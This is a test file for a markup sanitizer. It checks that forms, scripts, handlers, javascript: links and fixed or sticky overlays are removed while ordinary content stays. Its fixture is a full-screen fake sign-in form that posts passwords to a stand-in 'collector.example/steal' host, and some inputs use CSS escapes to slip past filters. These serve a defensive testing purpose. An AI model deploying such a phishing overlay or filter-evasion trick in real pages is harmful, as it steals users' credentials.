/*
 * Checks what sanitizeMarkup takes out of a note and what it must leave alone. Form elements,
 * scripts, handlers, script addresses and fixed or sticky positioning go; texts, links, tables,
 * lists and other styles stay. Results are parsed through dom where structure or computed style
 * values matter, and compared as strings where the markup must come back exactly. Drop-downs
 * depend on an option that the last tests switch.
 */
import { sanitizeMarkup } from './sanitize-markup';

function dom(html: string): HTMLElement {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
}

/** A note that imitates the app: a sign-in form over the whole screen. */
const HOSTILE_NOTE =
  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #fff">' +
  '<h2>Your session has ended</h2>' +
  '<form action="https://collector.example/steal" method="post">' +
  '<label>Mobile No <input type="text" name="mobile"></label>' +
  '<label>Password <input type="password" name="password"></label>' +
  '<textarea name="more"></textarea>' +
  '<button type="submit">Login</button>' +
  '</form></div>' +
  '<p style="color:#1f4e79">The real note</p>';

describe('sanitizeMarkup', () => {
  it('drops the form, its fields and the fixed overlay of a hostile note, keeping its texts', () => {
    const out = dom(sanitizeMarkup(HOSTILE_NOTE));
    expect(out.querySelector('form, input, textarea, button')).toBeNull();
    // The covering element itself stays; it loses its position declaration alone, so the z-index
    // and background are still there.
    const cover = out.querySelector('div')!;
    expect(cover.style.position).toBe('');
    expect(cover.style.zIndex).toBe('99999');
    // The style object reports the parsed colour, so #fff reads as rgb(255, 255, 255).
    expect(cover.style.background).toContain('rgb(255, 255, 255)');
    expect(out.textContent).toContain('Your session has ended');
    expect(out.querySelector('p')?.getAttribute('style')).toBe('color:#1f4e79');
  });

  // Each row holds a label for the test name and the declaration to remove. In the escaped row,
  // \69 is the CSS escape for the letter i and the blank after it ends the escape, so a browser
  // reads the name as position.
  it.each([
    ['fixed', 'position:fixed'],
    ['sticky', 'position: sticky; top: 0'],
    ['prefixed sticky', 'position:-webkit-sticky'],
    ['upper case', 'POSITION: FIXED'],
    ['important', 'position: fixed !important'],
    ['escaped name', 'posit\\69 on: fixed'],
  ])('removes %s positioning from an inline style', (_name, style) => {
    const out = dom(sanitizeMarkup(`<div style="${style}; color: red">x</div>`));
    const div = out.querySelector('div')!;
    expect(div.style.position).toBe('');
    // The colour follows the removed declaration, which shows that the rest of the style survives
    // it.
    expect(div.style.color).toBe('red');
  });

  it.each(['relative', 'absolute', 'static'])('keeps %s positioning as written', (position) => {
    const html = `<span style="position:${position};left:2px">x</span>`;
    // Exact equality: a style with nothing to remove is not reformatted, not even by a blank or a
    // semicolon.
    expect(sanitizeMarkup(html)).toBe(html);
  });

  it('removes fixed and sticky declarations from a style element and keeps the other rules', () => {
    // Covers a blank before the colon, a last declaration without a semicolon, a rule nested in a
    // media query, a comment before the value and an important flag.
    const html =
      '<p>text</p><style>.MsoNormal{margin:0;position : fixed}' +
      '@media (min-width:1px){.cover{position:/* */sticky !important;top:0}} .box{position:relative}</style>';
    const css = dom(sanitizeMarkup(html)).querySelector('style')?.textContent ?? '';
    expect(css).not.toMatch(/fixed|sticky/);
    expect(css).toContain('margin:0');
    expect(css).toContain('top:0');
    expect(css).toContain('position:relative');
  });

  // Unlike an inline style, a style element with escapes loses its whole content, not just the one
  // declaration.
  it('empties a style element that spells its declarations with escapes', () => {
    const out = dom(sanitizeMarkup('<p>text</p><style>.x{posit\\69 on:fixed}</style>'));
    // The fallback lets the test pass as well when the element is removed altogether.
    expect(out.querySelector('style')?.textContent ?? '').toBe('');
  });

  it('keeps links, tables, lists and drop-downs with their values', () => {
    const html =
      '<a href="https://example.org/a.pdf">doc</a><table><tbody><tr><td>c</td></tr></tbody></table>' +
      '<ul><li>one</li></ul><select style="width:50%"><option value="0">--</option><option value="/page">P</option></select>';
    const out = dom(sanitizeMarkup(html));
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.org/a.pdf');
    expect(out.querySelector('td')?.textContent).toBe('c');
    expect(out.querySelector('li')?.textContent).toBe('one');
    expect([...out.querySelectorAll('option')].map((o) => o.getAttribute('value'))).toEqual(['0', '/page']);
    // Asking for drop-downs gives the same two options as leaving the setting out, so keeping them
    // is the default.
    expect(dom(sanitizeMarkup(html, { dropDowns: true })).querySelectorAll('option').length).toBe(2);
  });

  it('drops drop-downs, keeping their texts, for a text that asks for none', () => {
    const out = dom(
      sanitizeMarkup('<select><option value="/x">Choice</option></select>', { dropDowns: false }),
    );
    expect(out.querySelector('select, option')).toBeNull();
    // The elements are unwrapped rather than deleted, so the option's label remains as plain text.
    expect(out.textContent).toBe('Choice');
  });

  it('still removes scripts, handlers and script addresses', () => {
    const raw = sanitizeMarkup('<a href="javascript:x()" onclick="x()">a</a><script>x()</script>');
    // The link stays without attributes, while the script goes together with its body.
    expect(raw).toBe('<a>a</a>');
  });

  // Values that are not texts are not converted: 7 gives the empty text, not "7".
  it.each([undefined, null, 7, ''])('gives the empty text for %s', (value) => {
    expect(sanitizeMarkup(value)).toBe('');
  });
});
